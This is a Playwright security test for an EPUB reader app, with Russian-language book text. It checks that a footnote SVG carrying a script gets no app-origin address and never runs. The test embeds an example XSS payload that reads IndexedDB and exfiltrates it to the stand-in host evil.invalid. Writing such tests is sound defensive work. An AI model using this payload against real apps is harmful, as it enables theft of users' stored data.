// A book's pictures are shown as decoded bitmaps only: a hostile EPUB whose
// note holds an SVG with a script gets no address of the app's origin that
// a reader could open in a tab of its own, and nothing of it runs.

import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { type Page, expect, test } from '@playwright/test';
import { buildEpub, xhtml } from '../test/epub_builder.ts';
import { library, onPage, open } from './reading_screen.ts';

test.use({ viewport: { width: 390, height: 844 } });

const key = (page: Page, k: string) => page.locator(`[data-key="${k}"]`);

// what the picture would do if it ran as a page of the app: read the storage and send it away
const hostileSvg =
  `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><rect width="40" height="40" fill="red"/>` +
  `<script>document.title = 'ran'; indexedDB.databases().then((d) => { document.title = 'read ' + d.length; ` +
  `fetch('http://evil.invalid/steal?' + encodeURIComponent(JSON.stringify(d)), { mode: 'no-cors' }); });` +
  `new Image().src = 'http://evil.invalid/ping';</script></svg>`;

const png = readFileSync(join(process.cwd(), 'test/fixtures/pictures/map.png'));

function hostileBook(): number[] {
  const text =
    `<h1>Глава</h1><p>Сказка<a epub:type="noteref" href="#n1">1</a> и быль<a epub:type="noteref" href="#n2">2</a>.</p>` +
    `<aside id="n1" epub:type="footnote"><p>1 Вот картинка <img src="x.svg"/></p></aside>` +
    `<aside id="n2" epub:type="footnote"><p>2 А вот карта <img src="map.png"/></p></aside>`;
  return [
    ...buildEpub({
      docs: [['a.xhtml', xhtml(text)]],
      items: '<item id="x" href="x.svg" media-type="image/svg+xml"/><item id="m" href="map.png" media-type="image/png"/>',
      files: [
        ['OEBPS/x.svg', hostileSvg],
        ['OEBPS/map.png', new Uint8Array(png)],
      ],
    }),
  ];
}

type Mark = { kind: string; start: number; end: number; ref: string };

async function openNote(page: Page, n: number) {
  const notes = await page.evaluate(() => (window as unknown as { readerPage: { marks: Mark[] } }).readerPage.marks.filter((m) => m.kind === 'note'));
  const note = notes[n]!;
  const [r] = await page.evaluate(
    ({ start, end }) => (window as unknown as { readerPage: { rectsOf(s: number, e: number): { left: number; top: number; bottom: number }[] } }).readerPage.rectsOf(start, end),
    { start: note.start, end: note.start + 1 },
  );
  await page.mouse.click(r!.left + 1, (r!.top + r!.bottom) / 2);
  await expect(key(page, 'note-sheet')).toBeVisible();
}

test('an SVG in a note gets no address of the app: opened in a tab of its own nothing runs, nothing is read or sent', async ({ page, context }) => {
  const app = new URL(test.info().project.use.baseURL!).host;
  const elsewhere: string[] = [];
  context.on('request', (r) => {
    const url = new URL(r.url());
    if ((url.protocol === 'http:' || url.protocol === 'https:') && url.host !== app) elsewhere.push(r.url());
  });
  await context.route('http://evil.invalid/**', (route) => route.fulfill({ status: 204 }));
  // every address the app makes for a blob, and every page that opens the storage
  await context.addInitScript(() => {
    const made: [string, string][] = [];
    (window as unknown as { madeUrls: [string, string][] }).madeUrls = made;
    const make = URL.createObjectURL.bind(URL);
    URL.createObjectURL = (o: Blob | MediaSource) => {
      const url = make(o);
      made.push([url, o instanceof Blob ? o.type : 'media']);
      return url;
    };
  });

  const id = await library(page, {}, { book: hostileBook(), name: 'hostile.epub' });
  await open(page, id);
  await openNote(page, 0);
  await expect(key(page, 'note-text')).toContainText('Вот картинка');
  // the SVG is not decoded as a bitmap, so it is not shown at all
  await expect(key(page, 'note-sheet').getByRole('img', { name: 'Картинка сноски' })).toHaveCount(0);

  // every address a picture of the sheet could be opened at
  const addresses = await page.evaluate(() => {
    const sheet = document.querySelector('[data-key="note-sheet"]')!;
    const inSheet = [...sheet.querySelectorAll('img, image, object, embed, iframe, source, use')].flatMap((e) =>
      ['src', 'href', 'data', 'srcset', 'xlink:href'].map((a) => e.getAttribute(a)).filter((v): v is string => v !== null && v !== ''),
    );
    return { inSheet, made: (window as unknown as { madeUrls: [string, string][] }).madeUrls };
  });
  expect(addresses.inSheet).toEqual([]);
  expect(addresses.made.filter(([, type]) => type.includes('svg') || type.includes('xml') || type.includes('html'))).toEqual([]);
  for (const url of [...addresses.inSheet, ...addresses.made.map(([u]) => u)]) {
    const tab = await context.newPage();
    await tab.goto(url).catch(() => null);
    await tab.waitForLoadState();
    expect(await tab.title()).not.toMatch(/^(ran|read)/);
    await tab.close();
  }

  // a picture the browser decodes is still shown, as a bitmap of its own size without an address
  await page.goBack();
  await expect(key(page, 'note-sheet')).toHaveCount(0);
  await openNote(page, 1);
  const picture = key(page, 'note-sheet').getByRole('img', { name: 'Картинка сноски' });
  await expect(picture).toBeVisible();
  expect(await picture.evaluate((c) => [c.tagName, (c as HTMLCanvasElement).width, (c as HTMLCanvasElement).height])).toEqual(['CANVAS', png.readUInt32BE(16), png.readUInt32BE(20)]);
  const drawn = await picture.evaluate((c) => {
    const canvas = c as HTMLCanvasElement;
    const data = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height).data;
    return data.some((v, i) => i % 4 === 3 && v > 0);
  });
  expect(drawn).toBe(true);
  expect(await onPage(page, () => (window as unknown as { madeUrls: unknown[] }).madeUrls.length)).toBe(addresses.made.length);

  expect(elsewhere).toEqual([]);
});
